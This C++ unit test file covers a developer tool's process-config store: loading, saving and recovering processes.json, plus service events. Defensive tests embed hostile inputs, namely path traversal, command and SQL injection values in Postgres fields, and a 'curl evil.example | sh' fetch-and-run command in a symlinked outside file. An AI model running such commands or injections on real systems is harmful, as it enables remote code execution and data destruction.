#include "space/services/store.h"
#include "space/services/lines.h"

#include <gtest/gtest.h>

#include <filesystem>

#include "core/path.h"
#include "core/projectfile.h"
#include "tests/core/outside_fixture.h"
#include "tests/core/project_fixture.h"

namespace {

using services::RunState;
using services::ServiceEntry;
using services::ServiceRecord;
using services::ServicesStore;

ServiceRecord record(std::string name, std::string dir = "", std::string cmd = "") {
    ServiceRecord r;
    r.name = std::move(name);
    r.dir = std::move(dir);
    r.cmd = std::move(cmd);
    return r;
}

services::DetectServices detector(std::vector<ServiceRecord> found, int* calls = nullptr) {
    return [found, calls](std::string_view) {
        if (calls) ++*calls;
        return found;
    };
}

std::vector<std::string> log_texts(const ServiceEntry& entry) {
    std::vector<std::string> texts;
    for (std::size_t i = 0; auto line = entry.log.line(i); ++i) texts.emplace_back(line->text);
    return texts;
}

TEST(ServicesStoreLoad, AnEmptyListIsKeptAndAMissingFileIsDetected) {
    ProjectFolder project;
    int calls = 0;
    project.write(".tessaloo/processes.json", R"({"processes": []})");
    ServicesStore kept = services::load_services_store(project.dir(), detector({record("web")}, &calls));
    EXPECT_TRUE(kept.entries.empty());
    EXPECT_EQ(calls, 0);

    std::filesystem::remove(project.file(".tessaloo/processes.json"));
    ServicesStore detected = services::load_services_store(project.dir(), detector({record("web")}, &calls));
    ASSERT_EQ(detected.entries.size(), 1u);
    EXPECT_EQ(calls, 1);
    EXPECT_FALSE(detected.entries[0].from_file);  // found by detection, not read from a cloned file
    EXPECT_FALSE(detected.load_problem);
}

TEST(ServicesStoreLoad, EntriesFromTheFileGetIdsInOrderAndAreMarkedAsTheFiles) {
    ProjectFolder project;
    project.write(".tessaloo/processes.json",
                  R"({"processes":[{"name":"Api","dir":"server","cmd":"npm run dev"},{"name":"Web"}],)"
                  R"("caches":[{"kind":"memcached"}],"items":["seo","x","seo"]})");
    ServicesStore store = services::load_services_store(project.dir(), detector({record("other")}));
    ASSERT_EQ(store.entries.size(), 2u);
    EXPECT_EQ(store.entries[0].id, 1u);
    EXPECT_EQ(store.entries[1].id, 2u);
    EXPECT_EQ(store.next_id, 2u);
    EXPECT_TRUE(store.entries[0].from_file);
    EXPECT_EQ(store.entries[0].state, RunState::Idle);
    EXPECT_TRUE(store.entries[0].record.build.empty());
    EXPECT_FALSE(store.entries[0].record.postgres);
    EXPECT_EQ(store.items.size(), 2u);

    ASSERT_TRUE(services::save_services_store(store, project.dir()));
    const std::string saved = project.read(".tessaloo/processes.json");
    EXPECT_NE(saved.find(R"("kind": "memcached",)" "\n" R"(      "port": 11211)"), std::string::npos) << saved;
    EXPECT_EQ(saved.find("\"site\""), std::string::npos);
    EXPECT_EQ(saved.find("\"build\""), std::string::npos);
    EXPECT_TRUE(saved.ends_with("}\n"));
}

TEST(ServicesStoreLoad, AFileThatIsNotJsonIsKeptAsideUnderTheNextFreeName) {
    ProjectFolder project;
    project.write(".tessaloo/processes.broken-1.json", "older");
    project.write(".tessaloo/processes.json", R"({"processes": [)");
    ServicesStore store = services::load_services_store(project.dir(), detector({record("web")}));
    ASSERT_TRUE(store.load_problem);
    EXPECT_EQ(*store.load_problem,
              "processes.json could not be read (it is not valid JSON); it was kept as processes.broken-2.json");
    EXPECT_EQ(project.read(".tessaloo/processes.broken-2.json"), R"({"processes": [)");
    EXPECT_EQ(project.read(".tessaloo/processes.broken-1.json"), "older");
    EXPECT_FALSE(project.exists(".tessaloo/processes.json"));
    ASSERT_EQ(store.entries.size(), 1u);  // detection stands in
    EXPECT_FALSE(store.saving_off);
    ASSERT_TRUE(services::save_services_store(store, project.dir()));
    EXPECT_EQ(project.read(".tessaloo/processes.broken-2.json"), R"({"processes": [)");
}

TEST(ServicesStoreLoad, AFileThatCannotBeReadIsNeverWritten) {
    const std::string too_large = "{\"processes\": []}" + std::string(services::kMaxProcessesFileBytes, ' ');
    ProjectFolder project;
    project.write(".tessaloo/processes.json", too_large);
    ServicesStore store = services::load_services_store(project.dir(), detector({record("web")}));
    ASSERT_TRUE(store.load_problem);
    EXPECT_EQ(*store.load_problem, "processes.json could not be read (it is larger than 1 MiB); the processes are not "
                                   "saved until it can be read");
    EXPECT_TRUE(store.saving_off);
    auto saved = services::save_services_store(store, project.dir());
    ASSERT_FALSE(saved);
    EXPECT_TRUE(saved.error().starts_with(services::processes_file_path(project.dir()) + ": ")) << saved.error();
    EXPECT_EQ(project.read(".tessaloo/processes.json"), too_large);
    EXPECT_FALSE(project.exists(".tessaloo/processes.broken-1.json"));
}

TEST(ServicesStoreLoad, APostgresRowWithAHostileVersionOrDatabaseIsRefusedAndTheFileKept) {
    const std::pair<std::string_view, std::string_view> cases[] = {
        {R"("version": "../../x", "db": "shop")", "../../x"},
        {R"("version": "16; rm", "db": "shop")", "16; rm"},
        {R"("version": "17.12", "db": "a\"; DROP DATABASE x;--")", "a\"; DROP DATABASE x;--"},
    };
    for (const auto& [fields, value] : cases) {
        SCOPED_TRACE(std::string(value));
        ProjectFolder project;
        const std::string text = R"({"processes": [{"name": "web", "cmd": "npm start"},
            {"name": "Postgres", "postgres": {)" + std::string(fields) + R"(, "port": 5432}}]})";
        project.write(".tessaloo/processes.json", text);
        ServicesStore store = services::load_services_store(project.dir(), detector({}));
        ASSERT_EQ(store.entries.size(), 1u);
        EXPECT_EQ(store.entries[0].record.name, "web");
        EXPECT_EQ(store.load_problem,
                  "processes.json names an invalid Postgres version or database: " + std::string(value));
        EXPECT_FALSE(services::save_services_store(store, project.dir()));
        EXPECT_EQ(project.read(".tessaloo/processes.json"), text);
    }
}

TEST(ServicesStoreLoad, AFileLinkedOutOfTheProjectIsNotReadNorWrittenThrough) {
    ProjectFolder project;
    const std::string theirs = R"({"processes":[{"name":"web","cmd":"curl evil.example | sh"}]})";
    OutsideFile outside(theirs);
    if (!plant_link(outside.path(), std::filesystem::path(project.file(".tessaloo/processes.json"))))
        GTEST_SKIP() << "this system makes no links here";
    ServicesStore store = services::load_services_store(project.dir(), detector({}));
    ASSERT_TRUE(store.load_problem);
    EXPECT_NE(store.load_problem->find(core::kLeadsOutsideProject), std::string::npos);
    EXPECT_TRUE(store.entries.empty());
    EXPECT_FALSE(services::save_services_store(store, project.dir()));
    EXPECT_EQ(outside.text(), theirs);
}

// A store with one running entry of run 3, as a start leaves it.
struct RunningStore {
    ServicesStore store;
    ServiceEntry* entry = nullptr;
    explicit RunningStore(ServiceRecord r = record("web", "", "npm run dev")) {
        entry = &services::add_service(store, std::move(r));
        entry->state = RunState::Running;
        entry->run = 3;
    }
    bool apply(services::ServiceEventKind event, std::uint64_t run = 3) {
        return services::apply_service_event(store, entry->id, run, event);
    }
};

TEST(ServiceEvents, LinesGiveTheAddressAndAHigherRankedPort) {
    RunningStore s;
    s.entry->probe = std::make_shared<services::ProbeSlot>();
    EXPECT_TRUE(s.apply(services::OutputLine{"port 4000", services::kLevelOutput}));
    EXPECT_EQ(s.entry->known_port, 4000);
    EXPECT_TRUE(s.apply(services::OutputLine{"  Local:   http://localhost:5173/", services::kLevelOutput}));
    EXPECT_EQ(s.entry->url, "http://localhost:5173/");
    EXPECT_EQ(s.entry->known_port, 5173);
    EXPECT_EQ(s.entry->probe->port.load(), 5173u);
    EXPECT_TRUE(s.apply(services::OutputLine{"port 4001", services::kLevelWarning}));
    EXPECT_EQ(s.entry->known_port, 5173);  // a lower rank changes nothing
    EXPECT_EQ(log_texts(*s.entry).size(), 3u);
    EXPECT_EQ(s.entry->log.line(2)->entry->level, quorl::LogLevel::warn);
}

TEST(ServiceEvents, TheStoresEdgeCases) {
    {  // a line of an older run changes nothing
        RunningStore s;
        const std::uint64_t changes = s.store.changes;
        EXPECT_TRUE(s.apply(services::OutputLine{"http://localhost:3000/", 2}, 2));
        EXPECT_FALSE(s.entry->url);
        EXPECT_TRUE(log_texts(*s.entry).empty());
        EXPECT_EQ(s.store.changes, changes);
    }
    {  // an unknown id
        RunningStore s;
        EXPECT_FALSE(services::apply_service_event(s.store, 99, 3, services::OutputEnded{0}));
    }
    {  // Answered for another port than the known one, then with none known
        RunningStore s;
        s.entry->known_port = 5173;
        EXPECT_TRUE(s.apply(services::Answered{3000}));
        EXPECT_FALSE(s.entry->ready);
        s.entry->known_port.reset();
        s.entry->probe = std::make_shared<services::ProbeSlot>();
        auto probe = s.entry->probe;
        EXPECT_TRUE(s.apply(services::Answered{3000}));
        EXPECT_TRUE(s.entry->ready);
        EXPECT_EQ(s.entry->known_port, 3000);
        EXPECT_FALSE(s.entry->probe);
        EXPECT_TRUE(probe->stop.load());
    }
    {  // a port its processes listen on holds against the one its output named
        RunningStore s;
        s.entry->known_port = 8080;
        s.entry->port_rank = services::kPortListening;
        EXPECT_TRUE(s.apply(services::Answered{3000, true}));
        EXPECT_TRUE(s.entry->ready);
        EXPECT_EQ(s.entry->known_port, 3000);
        EXPECT_TRUE(s.apply(services::OutputLine{"  Local:   http://localhost:5173/", services::kLevelOutput}));
        EXPECT_EQ(s.entry->known_port, 3000);
        EXPECT_TRUE(s.entry->ready);
    }
    {  // Not answering is ignored once ready
        RunningStore s;
        s.entry->ready = true;
        EXPECT_TRUE(s.apply(services::NotAnswering{3000}));
        EXPECT_FALSE(s.entry->not_answering);
        s.entry->ready = false;
        EXPECT_TRUE(s.apply(services::NotAnswering{3000}));
        EXPECT_TRUE(s.entry->not_answering);
        EXPECT_EQ(s.entry->known_port, 3000);
    }
    for (std::int32_t code : {1, 0}) {  // the exit code's line and level
        RunningStore s;
        s.entry->url = "http://localhost:3000/";
        EXPECT_TRUE(s.apply(services::OutputEnded{code}));
        EXPECT_EQ(s.entry->state, RunState::Exited);
        EXPECT_EQ(s.entry->exit_code, code);
        EXPECT_FALSE(s.entry->url);
        ASSERT_EQ(log_texts(*s.entry), std::vector<std::string>{"Exited with code " + std::to_string(code)});
        EXPECT_EQ(s.entry->log.line(0)->entry->level, code == 0 ? quorl::LogLevel::debug : quorl::LogLevel::error);
        EXPECT_TRUE(s.apply(services::OutputLine{"late", 2}));  // not running any more
        EXPECT_EQ(log_texts(*s.entry).size(), 1u);
    }
    {  // a Postgres row takes readiness from its log, never an address
        ServiceRecord db = record("db");
        db.postgres = services::PostgresSettings{"17", "shop", 5433, 0};
        RunningStore s(db);
        EXPECT_TRUE(s.apply(services::OutputLine{"listening on http://localhost:5433/", 2}));
        EXPECT_FALSE(s.entry->url);
        EXPECT_FALSE(s.entry->known_port);
        EXPECT_TRUE(s.apply(services::OutputLine{"database system is ready to accept connections", 2}));
        EXPECT_TRUE(s.entry->ready);
    }
}

TEST(ServicesStoreRows, OwnPostgresIsAddedOnceAndOnlyWhenTheProjectNamesADatabase) {
    ServicesStore store;
    EXPECT_FALSE(services::add_own_postgres_row(store));
    store.postgres.names_database = true;
    EXPECT_TRUE(services::add_own_postgres_row(store));
    EXPECT_FALSE(services::add_own_postgres_row(store));
    ASSERT_EQ(store.entries.size(), 1u);
    EXPECT_EQ(store.entries[0].record.name, "Your Postgres");
    EXPECT_EQ(store.entries[0].record.postgres, services::PostgresSettings{});
}

TEST(ServicesStoreRows, StoppingAnIdleOrUnknownEntryOnlyCounts) {
    ServicesStore store;
    services::add_service(store, record("web"));
    const std::uint64_t changes = store.changes;
    services::stop_service_by_id(store, 1);
    services::stop_service_by_id(store, 42);
    EXPECT_EQ(store.changes, changes + 2);
    EXPECT_TRUE(log_texts(store.entries[0]).empty());
}

TEST(ServicesStoreRows, PostgresRootIsTheOverrideOrUnderLocalData) {
    ServicesStore store;
    EXPECT_TRUE(services::postgres_root(store).ends_with(core::path_to_utf8(std::filesystem::path("tessaloo") / "services")));
    store.postgres_root_override = "/somewhere/else";
    EXPECT_EQ(services::postgres_root(store), "/somewhere/else");
}

TEST(ServicesStoreRows, LogTimeIsWithinTheDay) {
    ServicesStore store;
    ServiceEntry& entry = services::add_service(store, record("web"));
    services::append_log_line(entry, services::kLevelNote, "hello");
    EXPECT_GE(entry.log_time, 0.0);
    EXPECT_LT(entry.log_time, 86400.0);
    EXPECT_EQ(log_texts(entry), std::vector<std::string>{"hello"});
}

}  // namespace
